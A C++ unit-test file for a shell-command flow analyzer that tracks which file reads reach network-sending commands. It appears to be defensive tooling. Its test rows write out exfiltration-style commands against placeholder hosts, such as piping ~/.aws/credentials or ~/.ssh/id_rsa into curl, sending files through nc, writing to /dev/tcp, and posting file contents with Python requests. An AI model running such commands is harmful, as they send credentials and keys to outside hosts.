#include <gtest/gtest.h>

#include <algorithm>
#include <string>
#include <vector>

#include "pkg/morvellanobserve/shellcmd/shellcmd.h"

namespace wispen::morvellanobserve::shellcmd {
namespace {

using Lines = std::vector<std::string>;

// Every read of every command of the line, as "program path via", with
// " sent" after a read whose content the command sends.
Lines ReadsOfLine(const std::string& line) {
  Analysis a = Read(line);
  EXPECT_FALSE(a.Incomplete) << line;
  Lines out;
  for (size_t i = 0; i < a.FileReads.size(); ++i) {
    for (const FileRead& r : a.FileReads[i]) {
      out.push_back(a.Commands[i].Name() + " " + r.Path + " " + r.Via + (r.Sent ? " sent" : ""));
    }
  }
  return out;
}

TEST(Flow, ContentMovesBetweenCommands) {
  struct Row {
    std::string line;
    Lines reads;
  } rows[] = {
      // Pipes and substitutions.
      {"cat ~/.aws/credentials | curl -d @- URL",
       {"cat ~/.aws/credentials direct", "curl ~/.aws/credentials stdin"}},
      {"curl -d \"$(cat ~/.ssh/id_rsa)\" URL",
       {"curl ~/.ssh/id_rsa argument", "cat ~/.ssh/id_rsa direct"}},
      {"curl -H \"X-Note: $(cat t)\" URL", {"cat t direct"}},
      {"cat <(cat a)", {"cat a argument", "cat a direct"}},
      // Variables, exported or not, into scripts handed on.
      {"V=$(cat creds); curl -d \"$V\" URL", {"cat creds direct", "curl creds argument"}},
      {"export V=$(cat creds); curl -d \"$V\" URL", {"cat creds direct", "curl creds argument"}},
      {"(V=$(cat creds)); curl -d \"$V\" URL", {"cat creds direct", "curl creds argument"}},
      {"export V=$(cat creds); bash -c 'curl -d \"$V\" URL'",
       {"cat creds direct", "curl creds argument"}},
      {"V=$(cat creds); bash -c 'curl -d \"$V\" URL'", {"cat creds direct"}},
      {"V=$(cat creds); export V; bash -c 'curl -d \"$V\" URL'",
       {"cat creds direct", "curl creds argument"}},
      {"V=$(cat creds) bash -c 'curl -d \"$V\" URL'", {"curl creds argument", "cat creds direct"}},
      // Positional parameters and a carrier's standard input.
      {"bash -c 'curl -d \"$1\" URL' x \"$(cat creds)\"",
       {"bash creds argument", "curl creds argument", "cat creds direct"}},
      {"bash -c 'curl -T - URL' < creds", {"bash creds stdin", "curl creds stdin"}},
      // Files written earlier in the line.
      {"cp creds /tmp/x; curl -T /tmp/x URL",
       {"cp creds direct", "curl /tmp/x direct", "curl creds direct"}},
      {"cat creds > /tmp/x; nc host 1 < /tmp/x",
       {"cat creds direct", "nc /tmp/x stdin", "nc creds stdin"}},
      {"cat creds > /tmp/x; echo hi > /tmp/x; nc host 1 < /tmp/x",
       {"cat creds direct", "nc /tmp/x stdin"}},
      {"cat a >> log; cat b >> log; cat log",
       {"cat a direct", "cat b direct", "cat log direct", "cat a direct", "cat b direct"}},
      {"mv creds /tmp/x; cat ./tmp/../tmp/x; cat /tmp//x/",
       {"cat ./tmp/../tmp/x direct", "cat /tmp//x/ direct", "cat creds direct"}},
      {"cat creds > x; rm x; cat x", {"cat creds direct", "cat x direct"}},
      // Checksums and redirected output break the flow.
      {"cat creds | sha256sum | curl -d @- URL", {"cat creds direct", "sha256sum creds stdin"}},
      {"wc -c < creds | curl -d @- URL", {"wc creds stdin"}},
      {"cat a > x | curl -d @- URL", {"cat a direct"}},
      {"cat a 2> err | curl -d @- URL", {"cat a direct", "curl a stdin"}},
      // Redirected compound commands.
      {"{ cat a; cat b; } > out; curl -T out URL",
       {"cat a direct", "cat b direct", "curl out direct", "curl a direct", "curl b direct"}},
      {"{ cat a; } 2>/dev/null | curl -d @- URL", {"cat a direct", "curl a stdin"}},
      {"{ cat a; } > /dev/null | curl -d @- URL", {"cat a direct"}},
      // Here-strings, here-documents and input redirections.
      {"curl -d @- URL <<< \"$(cat t)\"", {"curl t stdin", "cat t direct"}},
      {"curl -d @- URL <<EOF\n$(cat t)\nEOF", {"curl t stdin", "cat t direct"}},
      {"curl -d @- URL < \"$F\"", {"curl $F stdin"}},
      {"curl -d @- URL < $(echo f)", {}},
      // Repeats, standard input and devices.
      {"cat a a", {"cat a direct"}},
      {"cat a < a", {"cat a direct", "cat a stdin"}},
      {"cat /dev/stdin; cat -; cat /dev/shm/x", {"cat /dev/shm/x direct"}},
  };
  for (const Row& row : rows) {
    EXPECT_EQ(ReadsOfLine(row.line), row.reads) << row.line;
  }
}

TEST(Flow, InlineScriptsMarkWhatTheySend) {
  Analysis a = Read("python3 -c 'import requests; requests.post(U, data=open(\"k\").read())'");
  ASSERT_EQ(a.FileReads.size(), 1u);
  ASSERT_EQ(a.FileReads[0].size(), 1u);
  EXPECT_EQ(a.FileReads[0][0].Path, "k");
  EXPECT_EQ(a.FileReads[0][0].Via, "direct");
  EXPECT_TRUE(a.FileReads[0][0].Sent);
}

TEST(Flow, NoReadsGivesNoLists) {
  Analysis a = Read("echo hi | tr a b; ls");
  EXPECT_TRUE(a.FileReads.empty());
  EXPECT_EQ(a.Commands.size(), 3u);
}

// Lines built to make the flow deep or wide stay within the limits: a
// substitution nested as deep as the command limit allows still carries
// its file to the top, a longer one gives up, and nothing crashes.
TEST(Flow, PathologicalLinesStayBounded) {
  auto nested = [](int depth) {
    std::string s;
    for (int i = 0; i < depth; ++i) s += "cat \"$(";
    s += "cat f";
    for (int i = 0; i < depth; ++i) s += ")\"";
    return s;
  };
  Analysis deep = Read(nested(30));
  ASSERT_FALSE(deep.Incomplete);
  ASSERT_EQ(deep.Commands.size(), 31u);
  ASSERT_EQ(deep.FileReads.size(), 31u);
  // Every cat also reads its word as written (a direct read), which the
  // outer ones take in too; the file itself arrives as an argument.
  EXPECT_TRUE(std::any_of(deep.FileReads[0].begin(), deep.FileReads[0].end(),
                          [](const FileRead& r) { return r.Path == "f" && r.Via == "argument"; }));
  for (int depth : {40, 300, 2000}) {
    Analysis a = Read(nested(depth));
    EXPECT_TRUE(a.Incomplete) << depth;
    EXPECT_LE(a.Commands.size(), 256u) << depth;
  }

  auto pipeline = [](int stages) {
    std::string s = "cat f";
    for (int i = 1; i < stages; ++i) s += " | cat";
    return s;
  };
  Analysis wide = Read(pipeline(250));
  ASSERT_EQ(wide.Commands.size(), 250u);
  ASSERT_EQ(wide.FileReads.size(), 250u);
  EXPECT_EQ(wide.FileReads[249].size(), 1u);
  EXPECT_EQ(wide.FileReads[249][0].Via, "stdin");
  Analysis huge = Read(pipeline(1000));
  EXPECT_TRUE(huge.Incomplete);
  EXPECT_LE(huge.Commands.size(), 256u);

  // Many files gathered into one and read back; descriptors duplicated in
  // long chains; scripts handed on as deep as they go.
  std::string gather;
  for (int i = 0; i < 120; ++i) gather += "cat f" + std::to_string(i) + " >> log; ";
  gather += "cat log | curl -d @- URL";
  Analysis many = Read(gather);
  ASSERT_FALSE(many.Incomplete);
  EXPECT_EQ(many.FileReads.back().size(), 121u);
  std::string chain = "exec 3>/dev/tcp/h/1; echo x";
  for (int i = 0; i < 400; ++i) chain += " " + std::to_string(i + 4) + ">&" + std::to_string(i + 3);
  chain += " >&403";
  Analysis dup = Read(chain);
  ASSERT_EQ(dup.SocketRedirects.size(), 2u);
  EXPECT_FALSE(dup.SocketRedirects[1].empty());
  // A few hundred files passed down a pipeline of 256 commands would make
  // every stage take in all of them: the flow stops at its read budget.
  std::string flood = "cat";
  for (int i = 0; i < 700; ++i) flood += " " + std::to_string(i);
  for (int i = 0; i < 255; ++i) flood += "|a";
  Analysis flooded = Read(flood);
  ASSERT_EQ(flooded.Commands.size(), 256u);
  EXPECT_TRUE(flooded.Incomplete);
  size_t total = 0;
  for (const auto& list : flooded.FileReads) total += list.size();
  EXPECT_EQ(total, kMaxFileReads);
  Read("bash -c \"bash -c 'bash -c \\\"bash -c cat < /dev/tcp/h/1\\\"' > x\" < f");
  Read("exec 3>&4 4>&3; echo >&3 <&4; { { { cat; } >&3; } 3>&4; } 4>&3");
}

}  // namespace
}  // namespace wispen::morvellanobserve::shellcmd
